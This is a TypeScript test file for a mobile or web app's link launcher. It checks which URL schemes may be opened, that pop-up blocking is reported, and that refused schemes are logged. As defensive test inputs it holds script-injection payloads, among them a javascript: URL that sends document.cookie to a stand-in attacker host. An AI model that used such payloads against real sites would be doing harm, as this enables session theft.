/*
 * Checks which links may leave the app and what openInBrowser reports about them. The first group
 * calls openableLink directly; the second replaces the global window with a fake, so no browser is
 * needed.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import { appLog } from './AppLog';
import { openableLink } from './launchPolicy';
import { openInBrowser } from './webAdapters';

describe('links the launcher opens', () => {
  // Surrounding spaces don't change the verdict in either direction. A scheme with nothing after
  // it is refused, and so is an address without a scheme.
  it.each([
    ['https://wa.me/263780000001?text=Hi%20Tradiva', true],
    ['http://shop.example.co.zw/store', true],
    ['  https://www.youtube.com/watch?v=abc  ', true],
    ['tel:+263771234567', true],
    ['mailto:help@example.com', true],
    ['sms:+263771234567', true],
    ['whatsapp://send?phone=263771234567', true],
    ['HTTPS://EXAMPLE.COM', true],
    ['javascript:alert(1)', false],
    [' javascript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['file:///data/data/zw.tradiva.app/databases/tradiva.db', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['market://details?id=zw.tradiva.app', false],
    ['https://', false],
    ['tel:', false],
    ['wa.me/263780000001', false],
    ['', false],
  ])('%j → %s', (url, openable) => {
    // Only acceptance is compared, not the text of the returned link.
    expect(openableLink(url) !== null).toBe(openable);
  });
});

describe('the web build reports what the browser did', () => {
  afterEach(() => vi.unstubAllGlobals());

  // The result plays the part of the new tab; null is what browsers return for a blocked pop-up.
  const stubOpen = (result: object | null) => {
    const open = vi.fn(() => result);
    vi.stubGlobal('window', { open });
    return open;
  };

  it('reports an opened link as opened and cuts its link back to the app', async () => {
    const tab = { opener: {} as unknown };
    const open = stubOpen(tab);
    expect(await openInBrowser('https://wa.me/263780000001?text=Hi')).toBe(true);
    expect(open).toHaveBeenCalledWith('https://wa.me/263780000001?text=Hi', '_blank');
    // With opener cleared, the opened page has no handle on the app's window.
    expect(tab.opener).toBeNull();
  });

  it('reports a blocked pop-up as not opened', async () => {
    stubOpen(null);
    expect(await openInBrowser('https://wa.me/263780000001')).toBe(false);
  });

  it('refuses any other scheme without asking the browser, and logs only the scheme', async () => {
    // This fake would report success, so false can only come from the refusal.
    const open = stubOpen({});
    expect(await openInBrowser('javascript:fetch("https://evil.example/?c="+document.cookie)')).toBe(false);
    expect(open).not.toHaveBeenCalled();
    expect(appLog.lines().at(-1)).toBe('⚠️ [Launcher] Refused to open a link with the scheme javascript:');
  });
});
